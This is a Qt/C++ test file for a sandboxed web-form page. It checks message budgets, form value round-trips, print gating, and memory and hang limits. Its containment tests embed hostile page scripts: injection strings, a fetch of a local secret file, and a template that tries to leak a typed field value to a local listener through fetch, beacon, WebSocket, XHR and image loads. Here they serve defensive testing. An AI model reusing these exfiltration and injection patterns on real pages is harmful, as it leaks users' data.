#include "log_capture.h"
#include "test_environment.h"
#include "test_registry.h"
#include "web_form_support.h"

#include "data/models/json_text.h"
#include "data/platform/form_page.h"
#include "presentation/web/engine_isolation.h"
#include "presentation/web/form_bridge.h"
#include "presentation/web/form_page_scheme.h"
#include "presentation/web/message_budget.h"
#include "presentation/web/spare_form_page.h"
#include "presentation/web/web_form_page.h"
#include "presentation/widgets/record_tabs/forms/form_page_text.h"

#include <QApplication>
#include <QDialog>
#include <QFile>
#include <QLabel>
#include <QPointer>
#include <QSignalSpy>
#include <QStackedWidget>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <nlohmann/json.hpp>

#include <memory>

// The web-form page in a real web view: its script, its bridge to the host, and what a template
// from the server may not do.
class TestFormPageBridge : public QObject
{
    Q_OBJECT

private slots:
    void budgetTakesItsBurstThenItsRate_data();
    void budgetTakesItsBurstThenItsRate();
    void valuesComeBackAsTyped_data();
    void valuesComeBackAsTyped();
    void radioGroupRoundTrip();
    void aFieldThatRefusesItsValueIsSkipped();
    void largePageOpens();
    void messagesBeforeTheChannelAreKeptInOrder();
    void bridgeTakesOnlyJsonObjects();
    void hostileTemplateIsContained();
    void templateReachesNoListener();
    void spareIsTakenByTheNextPageAndGoesWithTheSession();
    void printOpensOnlyOnAGesture();
    void aPagePastItsMemoryIsReplacedByANotice();
    void aHungPageGivesWayToTheNextForm();
};

namespace {
// One page in a web view, with the messages it posts.
class BridgeProbe
{
public:
    BridgeProbe()
    {
        m_page.reset(m_installed.pages().create(nullptr));
        m_messages = std::make_unique<QSignalSpy>(m_page.get(), &FormPage::messagePosted);
        m_page->widget()->resize(800, 600);
        m_page->widget()->show();
    }

    FormPage* page() { return m_page.get(); }

    // Loads `text` and waits for the page's "PAGE_LOADED"; false when it never comes.
    bool open(const QString& text)
    {
        m_messages->clear();
        m_page->load(text);
        return QTest::qWaitFor(
            [this] { return indexOfState("PAGE_LOADED") >= 0; }, TestWaits::heavyReceiptMs);
    }
    // The messages posted so far, read.
    QList<Json> messages() const
    {
        QList<Json> read;
        for (const QList<QVariant>& message : *m_messages) {
            const QByteArray utf8 = message.at(0).toString().toUtf8();
            read << JsonText::parse(std::string_view(utf8.data(), size_t(utf8.size())));
        }
        return read;
    }
    QStringList rawMessages() const
    {
        QStringList texts;
        for (const QList<QVariant>& message : *m_messages)
            texts << message.at(0).toString();
        return texts;
    }
    // The first message with the member `key`; -1 when none has come.
    int indexOfKey(const char* key) const
    {
        const QList<Json> read = messages();
        for (int i = 0; i < read.size(); ++i) {
            if (read.at(i).contains(key))
                return i;
        }
        return -1;
    }
    int indexOfState(const char* state) const
    {
        const QList<Json> read = messages();
        for (int i = 0; i < read.size(); ++i) {
            if (read.at(i).value("state", std::string()) == state)
                return i;
        }
        return -1;
    }
    // Runs the collection and answers the values posted.
    std::optional<Json> collect()
    {
        const qsizetype before = m_messages->size();
        m_page->runScript(QStringLiteral("window.sendDataToVelkin();"));
        if (!QTest::qWaitFor([&] { return m_messages->size() > before; }, TestWaits::receiptMs))
            return std::nullopt;
        return messages().last();
    }
    qsizetype count() const { return m_messages->size(); }

private:
    InstalledWebFormPages m_installed;
    std::unique_ptr<FormPage> m_page;
    std::unique_ptr<QSignalSpy> m_messages;
};

const QString bridgeTemplate = QStringLiteral(
    "<html><head><title>t</title></head><body>"
    "<input name=\"text\"><textarea name=\"area\"></textarea>"
    "<input type=\"checkbox\" name=\"box\">"
    "<input type=\"radio\" name=\"choice\" value=\"a\">"
    "<input type=\"radio\" name=\"choice\" value=\"b\">"
    "<input type=\"radio\" name=\"choice\" value=\"c\">"
    "<select name=\"pick\"><option value=\"x\">x</option><option value=\"y\">y</option></select>"
    "<input type=\"file\" name=\"upload\"><input name=\"after\">"
    "</body></html>");

QString pageWith(const Json& saved, const Json& defaults = Json::object())
{
    return FormPageText::build(bridgeTemplate, QString::fromStdString(saved.dump()),
        QString::fromStdString(defaults.dump()), QString());
}
} // namespace

void TestFormPageBridge::budgetTakesItsBurstThenItsRate_data()
{
    QTest::addColumn<int>("first");
    QTest::addColumn<qsizetype>("characters");
    QTest::addColumn<double>("seconds");
    QTest::addColumn<int>("then");
    QTest::addColumn<bool>("spent");
    constexpr qsizetype largest = FormBridge::maxMessageLength;
    QTest::newRow("a burst") << 1000 << qsizetype(10) << 0.0 << 0 << false;
    QTest::newRow("past the burst") << 1001 << qsizetype(10) << 0.0 << 0 << true;
    QTest::newRow("the rate after a burst") << 1000 << qsizetype(10) << 1.0 << 100 << false;
    QTest::newRow("past the rate") << 1000 << qsizetype(10) << 1.0 << 101 << true;
    QTest::newRow("two of the largest") << 2 << largest << 0.0 << 0 << false;
    QTest::newRow("three of the largest") << 3 << largest << 0.0 << 0 << true;
    QTest::newRow("the largest again, later") << 2 << largest << 8.0 << 1 << false;
    QTest::newRow("spent for good") << 1001 << qsizetype(10) << 3600.0 << 1 << true;
}

// A page's messages within the budget pass; past it, none does, however long after.
void TestFormPageBridge::budgetTakesItsBurstThenItsRate()
{
    QFETCH(int, first);
    QFETCH(qsizetype, characters);
    QFETCH(double, seconds);
    QFETCH(int, then);
    QFETCH(bool, spent);
    const MessageBudget::Clock::time_point start;
    MessageBudget budget(start);
    bool taken = true;
    for (int i = 0; i < first; ++i)
        taken = budget.take(characters, start) && taken;
    const auto later = start
        + std::chrono::duration_cast<MessageBudget::Clock::duration>(
            std::chrono::duration<double>(seconds));
    for (int i = 0; i < then; ++i)
        taken = budget.take(characters, later) && taken;
    QCOMPARE(!taken, spent);
    QCOMPARE(budget.spent(), spent);
}

void TestFormPageBridge::valuesComeBackAsTyped_data()
{
    QTest::addColumn<QString>("value");
    QTest::newRow("quote") << QStringLiteral("say \"hi\"");
    QTest::newRow("backslash") << QStringLiteral("C:\\dir\\n");
    QTest::newRow("line break") << QStringLiteral("one\ntwo\r\nthree");
    QTest::newRow("backtick") << QStringLiteral("a`b``");
    QTest::newRow("placeholder") << QStringLiteral("${alert(1)}");
    QTest::newRow("closing script") << QStringLiteral("</script><script>x()</script>");
    QTest::newRow("comment opener") << QStringLiteral("<!--<script>");
}

void TestFormPageBridge::valuesComeBackAsTyped()
{
    QFETCH(QString, value);
    TestEnvironment env;
    BridgeProbe probe;
    const std::string text = value.toStdString();
    QVERIFY(probe.open(pageWith({ { "area", text } }, { { "text", text } })));
    const std::optional<Json> values = probe.collect();
    QVERIFY(values);
    // A one-line field drops line breaks, and a text area turns "\r\n" into "\n", as browsers do.
    QString textExpected = value;
    textExpected.remove(u'\r').remove(u'\n');
    QCOMPARE(QString::fromStdString((*values)["text"].get<std::string>()), textExpected);
    QString areaExpected = value;
    areaExpected.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
    QCOMPARE(QString::fromStdString((*values)["area"].get<std::string>()), areaExpected);
}

void TestFormPageBridge::radioGroupRoundTrip()
{
    TestEnvironment env;
    BridgeProbe probe;
    QVERIFY(probe.open(pageWith({ { "choice", "b" }, { "box", "1" }, { "pick", "y" } })));
    std::optional<Json> values = probe.collect();
    QVERIFY(values);
    // The checked button's value, not the last button's.
    QCOMPARE((*values)["choice"].get<std::string>(), "b");
    QCOMPARE((*values)["box"].get<std::string>(), "1");
    QCOMPARE((*values)["pick"].get<std::string>(), "y");
    // The key order is the page's own, kept as posted.
    QVERIFY(probe.rawMessages().last().startsWith(QStringLiteral("{\"text\":")));

    // No button checked: the group saves an empty value.
    QVERIFY(probe.open(pageWith(Json::object())));
    values = probe.collect();
    QVERIFY(values);
    QCOMPARE((*values)["choice"].get<std::string>(), "");
}

void TestFormPageBridge::aFieldThatRefusesItsValueIsSkipped()
{
    TestEnvironment env;
    BridgeProbe probe;
    // A file input throws on its value: the fields after it are filled all the same.
    QVERIFY(probe.open(pageWith({ { "upload", "C:\\x.txt" }, { "after", "kept" } })));
    const std::optional<Json> values = probe.collect();
    QVERIFY(values);
    QCOMPARE((*values)["after"].get<std::string>(), "kept");
}

void TestFormPageBridge::largePageOpens()
{
    TestEnvironment env;
    BridgeProbe probe;
    // A logo of 2.5 MB in the template itself: past what an HTML text handed over may hold.
    const QString filler = QString(2'500'000, u'A');
    const QString templateHtml = QStringLiteral("<html><head></head><body><img id=\"big\" "
                                                "alt=\"")
        + filler + QStringLiteral("\"><input name=\"text\"></body></html>");
    QVERIFY(probe.open(FormPageText::build(
        templateHtml, QStringLiteral(R"({"text":"ok"})"), QStringLiteral("{}"), QString())));
    QCOMPARE(WebFormProbe::evaluate(
                 probe.page(), QStringLiteral("document.getElementById('big').alt.length"))
                 .toInt(),
        2'500'000);
    const std::optional<Json> values = probe.collect();
    QVERIFY(values);
    QCOMPARE((*values)["text"].get<std::string>(), "ok");
}

void TestFormPageBridge::messagesBeforeTheChannelAreKeptInOrder()
{
    TestEnvironment env;
    BridgeProbe probe;
    // Posted while the document is still being parsed, before the channel is up.
    const QString templateHtml = QStringLiteral("<html><head><script>for (var i = 0; i < 5; ++i) "
                                                "window.chrome.webview.postMessage({ early: i "
                                                "});</script></head><body></body></html>");
    QVERIFY(probe.open(
        FormPageText::build(templateHtml, QStringLiteral("{}"), QStringLiteral("{}"), QString())));
    const QList<Json> messages = probe.messages();
    QVERIFY(messages.size() >= 6);
    for (int i = 0; i < 5; ++i)
        QCOMPARE(messages.at(i).value("early", -1), i);
    QCOMPARE(probe.indexOfState("PAGE_LOADED"), 5);
}

void TestFormPageBridge::bridgeTakesOnlyJsonObjects()
{
    TestEnvironment env;
    BridgeProbe probe;
    QVERIFY(probe.open(pageWith(Json::object())));
    const qsizetype before = probe.count();
    // The host object itself, called with what a hostile page may send.
    probe.page()->runScript(
        QStringLiteral("window.chrome.webview.postMessage([1, 2]);"
                       "window.chrome.webview.postMessage('text');"
                       "window.chrome.webview.postMessage({ big: 'x'.repeat(33 * 1024 * 1024) });"
                       "window.chrome.webview.postMessage({ last: true });"));
    // A 33 MB message crosses the channel slowly in a sanitized build on a busy machine.
    QVERIFY(QTest::qWaitFor([&] { return probe.count() > before; }, TestWaits::heavyReceiptMs));
    QTest::qWait(200);
    QCOMPARE(probe.count(), before + 1);
    QCOMPARE(probe.messages().last().value("last", false), true);
}

void TestFormPageBridge::hostileTemplateIsContained()
{
    TestEnvironment env;
    BridgeProbe probe;
    QTemporaryDir folder;
    QFile secret(folder.filePath(QStringLiteral("secret.txt")));
    QVERIFY(secret.open(QIODevice::WriteOnly));
    secret.write("secret");
    secret.close();
    const QString secretUrl = QUrl::fromLocalFile(secret.fileName()).toString();
    const QString templateHtml = QStringLiteral("<html><head></head><body><input name=\"text\">"
                                                "</body></html>");
    QVERIFY(probe.open(
        FormPageText::build(templateHtml, QStringLiteral("{}"), QStringLiteral("{}"), QString())));
    const QString address
        = WebFormProbe::evaluate(probe.page(), QStringLiteral("location.href")).toString();
    QVERIFY(address.startsWith(QStringLiteral("aumira-form:")));

    // A window of its own.
    QCOMPARE(
        WebFormProbe::evaluate(probe.page(), QStringLiteral("window.open('about:blank') === null")),
        QVariant(true));
    // A local file, read by a request and by a frame.
    probe.page()->runScript(
        QStringLiteral("fetch('%1').then(function (r) { return r.text(); })"
                       ".then(function (t) { window.chrome.webview.postMessage({ read: t }); },"
                       " function () { window.chrome.webview.postMessage({ read: 'refused' }); });")
            .arg(secretUrl));
    QVERIFY(QTest::qWaitFor(
        [&] { return probe.messages().last().contains("read"); }, TestWaits::receiptMs));
    QCOMPARE(probe.messages().last()["read"].get<std::string>(), "refused");
    // Navigation away, to the web and to the file.
    probe.page()->runScript(QStringLiteral("location.href = 'https://example.invalid/';"));
    QTest::qWait(500);
    probe.page()->runScript(QStringLiteral("location.href = '%1';").arg(secretUrl));
    QTest::qWait(500);
    QCOMPARE(
        WebFormProbe::evaluate(probe.page(), QStringLiteral("location.href")).toString(), address);
    QCOMPARE(WebFormProbe::evaluate(
                 probe.page(), QStringLiteral("document.getElementsByName('text').length"))
                 .toInt(),
        1);
}

// A template whose scripts try every road out of the page (pictures, a style sheet, a script,
// fetch, a beacon, a web socket) and saved values whose signature is an address: a listener on
// this machine hears nothing, and the page works as before.
void TestFormPageBridge::templateReachesNoListener()
{
    TestEnvironment env;
    QTcpServer listener;
    QVERIFY(listener.listen(QHostAddress::LocalHost));
    int connections = 0;
    connect(&listener, &QTcpServer::newConnection, &listener, [&] {
        while (QTcpSocket* socket = listener.nextPendingConnection()) {
            ++connections;
            socket->deleteLater();
        }
    });
    const QString origin = QStringLiteral("127.0.0.1:%1").arg(listener.serverPort());
    const QString templateHtml = QStringLiteral(
        "<!DOCTYPE html><html><head>"
        "<link rel=\"stylesheet\" href=\"http://%1/style.css\">"
        "<script src=\"http://%1/script.js\"></script></head><body>"
        "<img src=\"http://%1/pixel.png\"><input name=\"text\">"
        "<canvas id=\"canvasClient\" name=\"canvasClient\" width=\"50\" height=\"50\"></canvas>"
        "<script>"
        "var leaked = document.getElementsByName('text')[0].value || 'contact';"
        "try { fetch('http://%1/fetch?d=' + leaked).catch(function () {}); } catch (e) {}"
        "try { navigator.sendBeacon('http://%1/beacon', leaked); } catch (e) {}"
        "try { new WebSocket('ws://%1/socket'); } catch (e) {}"
        "try { var x = new XMLHttpRequest(); x.open('GET', 'http://%1/xhr'); x.send(); }"
        " catch (e) {}"
        "var picture = new Image(); picture.src = 'http://%1/image?d=' + leaked;"
        "document.body.style.backgroundImage = 'url(http://%1/background.png)';"
        "</script></body></html>")
                                     .arg(origin);
    const Json saved { { "text", "Aimé Delorme" },
        { "canvasClient", QStringLiteral("http://%1/canvas.png").arg(origin).toStdString() } };
    BridgeProbe probe;
    QVERIFY(probe.open(FormPageText::build(
        templateHtml, QString::fromStdString(saved.dump()), QStringLiteral("{}"), QString())));
    // The signatures are drawn half a second after the start-up.
    QTest::qWait(1500);
    QCOMPARE(connections, 0);
    const std::optional<Json> values = probe.collect();
    QVERIFY(values);
    QCOMPARE((*values)["text"].get<std::string>(), "Aimé Delorme");
}

// The page kept ready comes only once asked for while a page is open; it holds an empty page of
// the forms' own scheme until the next page takes it, works there as a new page does, and the
// next one is made after; it goes whole at the session's end, and none comes for a session
// whose pages are all gone.
void TestFormPageBridge::spareIsTakenByTheNextPageAndGoesWithTheSession()
{
    TestEnvironment env;
    InstalledWebFormPages installed;
    WebFormPages& pages = installed.webPages();
    pages.setKeepsSpare(true);
    std::unique_ptr<FormPage> first(installed.create(nullptr));
    QTest::qWait(SpareFormPage::prepareDelayMs + 300);
    QVERIFY(!pages.spare()->page());

    pages.prepareSpare();
    QVERIFY(
        QTest::qWaitFor([&pages] { return pages.spare()->isReady(); }, TestWaits::heavyReceiptMs));
    const QPointer<WebFormPage> spare = pages.spare()->page();
    QVERIFY(WebFormProbe::evaluate(spare, QStringLiteral("location.href"))
                .toString()
                .startsWith(QString::fromLatin1(FormPageScheme::name + ':')));
    QCOMPARE(WebFormProbe::evaluate(spare, QStringLiteral("document.body.innerHTML")),
        QVariant(QString()));

    std::unique_ptr<FormPage> second(installed.create(nullptr));
    QCOMPARE(second.get(), spare.data());
    QSignalSpy posted(second.get(), &FormPage::messagePosted);
    second->load(pageWith({ { "text", "Bernard" } }));
    QVERIFY(QTest::qWaitFor(
        [&posted] {
            for (const QList<QVariant>& message : posted) {
                if (message.at(0).toString().contains(QLatin1String("PAGE_LOADED")))
                    return true;
            }
            return false;
        },
        TestWaits::heavyReceiptMs));
    QCOMPARE(WebFormProbe::evaluate(
                 second.get(), QStringLiteral("document.querySelector('[name=text]').value")),
        QVariant(QStringLiteral("Bernard")));
    QVERIFY(
        QTest::qWaitFor([&pages] { return pages.spare()->isReady(); }, TestWaits::heavyReceiptMs));
    QVERIFY(pages.spare()->page() != second.get());

    const QPointer<WebFormPage> next = pages.spare()->page();
    pages.dropSpare();
    QVERIFY(!next);
    QVERIFY(!pages.spare()->isReady());
    first.reset();
    second.reset();
    pages.prepareSpare();
    QTest::qWait(SpareFormPage::prepareDelayMs + 300);
    QVERIFY(!pages.spare()->page());
}

// The page's own window.print() opens the print dialog, through the host's dialog runner, only on
// the user's gesture in the page, once per gesture: three calls as the page starts open nothing,
// three in one click open one dialog. The host's print button opens one; with no runner, none.
void TestFormPageBridge::printOpensOnlyOnAGesture()
{
    TestEnvironment env;
    const LogCapture log;
    BridgeProbe probe;
    QStringList opened;
    probe.page()->setDialogRunner([&opened](QDialog* dialog) -> QCoro::Task<int> {
        opened << QString::fromLatin1(dialog->metaObject()->className());
        dialog->deleteLater();
        co_return QDialog::Rejected;
    });
    const QString templateHtml = QStringLiteral(
        "<html><head></head><body><button id=\"print\" onclick=\"window.print(); "
        "window.print(); window.print(); window.chrome.webview.postMessage({ clicked: true });"
        "\">Imprimer</button><script>window.addEventListener('load', function () {"
        "  setTimeout(function () {"
        "    for (var i = 0; i < 3; ++i) window.print();"
        "    window.chrome.webview.postMessage({ printedAlone: true });"
        "  }, 0);"
        "});</script></body></html>");
    QVERIFY(probe.open(
        FormPageText::build(templateHtml, QStringLiteral("{}"), QStringLiteral("{}"), QString())));
    const QString refused = QStringLiteral("Impression refusée : ");
    QTRY_VERIFY_WITH_TIMEOUT(probe.indexOfKey("printedAlone") >= 0, TestWaits::heavyReceiptMs);
    QTRY_COMPARE(log.count(refused), 3);
    QCOMPARE(opened, QStringList());

    WebFormProbe::evaluate(
        probe.page(), QStringLiteral("document.getElementById('print').focus()"));
    QTest::keyClick(WebFormProbe::keyTarget(probe.page()), Qt::Key_Space);
    QTRY_VERIFY_WITH_TIMEOUT(probe.indexOfKey("clicked") >= 0, TestWaits::heavyReceiptMs);
    QTRY_COMPARE(opened, QStringList { "QPrintDialog" });
    QTRY_COMPARE(log.count(refused), 3 + 2);

    probe.page()->print();
    QTRY_COMPARE(opened.size(), 2);
    QCOMPARE(opened.last(), QStringLiteral("QPrintDialog"));

    probe.page()->setDialogRunner({});
    probe.page()->print();
    QTest::qWait(300);
    QCOMPARE(opened.size(), 2);
    for (QWidget* shown : QApplication::topLevelWidgets())
        QVERIFY2(!qobject_cast<QDialog*>(shown), shown->metaObject()->className());
}

// A page whose scripts hold more than the engine's heap bound, which its renderer is started
// with, ends that renderer: the page says it was stopped, a notice stands in its place, and the
// next form loads in a new one.
void TestFormPageBridge::aPagePastItsMemoryIsReplacedByANotice()
{
    TestEnvironment env;
    BridgeProbe probe;
    QSignalSpy stopped(probe.page(), &FormPage::stopped);
    QVERIFY(probe.open(pageWith(Json::object())));
    const auto* view = probe.page()->widget()->findChild<QWebEngineView*>();
    QVERIFY(view);
    // The renderer's peak memory, as far as it is seen while the page grows.
    const qint64 renderer = view->page()->renderProcessPid();
    qint64 peakKib = 0;
    const auto seePeak = [renderer, &peakKib] {
        QFile status(QStringLiteral("/proc/%1/status").arg(renderer));
        if (!status.open(QIODevice::ReadOnly))
            return;
        for (const QByteArray& line : status.readAll().split('\n')) {
            if (line.startsWith("VmHWM:"))
                peakKib = std::max(peakKib, line.mid(6).trimmed().split(' ').first().toLongLong());
        }
    };

    probe.page()->runScript(
        QStringLiteral("var kept = [];"
                       "setTimeout(function grow() {"
                       "  for (var i = 0; i < 16; ++i) kept.push(new Array(1 << 20).fill(i + 0.5));"
                       "  setTimeout(grow, 0);"
                       "}, 0);"));
    QTRY_VERIFY_WITH_TIMEOUT((seePeak(), !stopped.isEmpty()), TestWaits::heavyReceiptMs);
    QCOMPARE(
        stopped.first().first().value<FormPage::StopReason>(), FormPage::StopReason::rendererEnded);
    // Bounded near the heap's bound, where the engine's own limit is a few GiB.
    QVERIFY2(peakKib < (EngineIsolation::scriptHeapMiB + 512) * 1024,
        qPrintable(QStringLiteral("%1 KiB").arg(peakKib)));
    const auto* shown = qobject_cast<QStackedWidget*>(probe.page()->widget());
    QVERIFY(shown);
    const auto* notice = qobject_cast<const QLabel*>(shown->currentWidget());
    QVERIFY(notice);
    QCOMPARE(notice->text(), QStringLiteral("Ce formulaire a été arrêté."));

    QVERIFY(probe.open(pageWith({ { "text", "Bernard" } })));
    QCOMPARE(WebFormProbe::evaluate(
                 probe.page(), QStringLiteral("document.querySelector('[name=text]').value")),
        QVariant(QStringLiteral("Bernard")));
}

// A page whose script never ends once loaded does not hold the next form back: it is replaced
// once it has not answered within its answer deadline, and the next form loads.
void TestFormPageBridge::aHungPageGivesWayToTheNextForm()
{
    TestEnvironment env;
    BridgeProbe probe;
    QVERIFY(probe.open(pageWith(Json::object())));
    probe.page()->setAnswerDeadline(std::chrono::milliseconds(1000));
    WebFormProbe::evaluate(
        probe.page(), QStringLiteral("setTimeout(function () { for (;;) {} }, 0); true"));
    QVERIFY(probe.open(pageWith({ { "text", "Bernard" } })));
    QCOMPARE(WebFormProbe::evaluate(
                 probe.page(), QStringLiteral("document.querySelector('[name=text]').value")),
        QVariant(QStringLiteral("Bernard")));
}

AUMIRA_TEST(TestFormPageBridge)
#include "tst_form_page_bridge.moc"
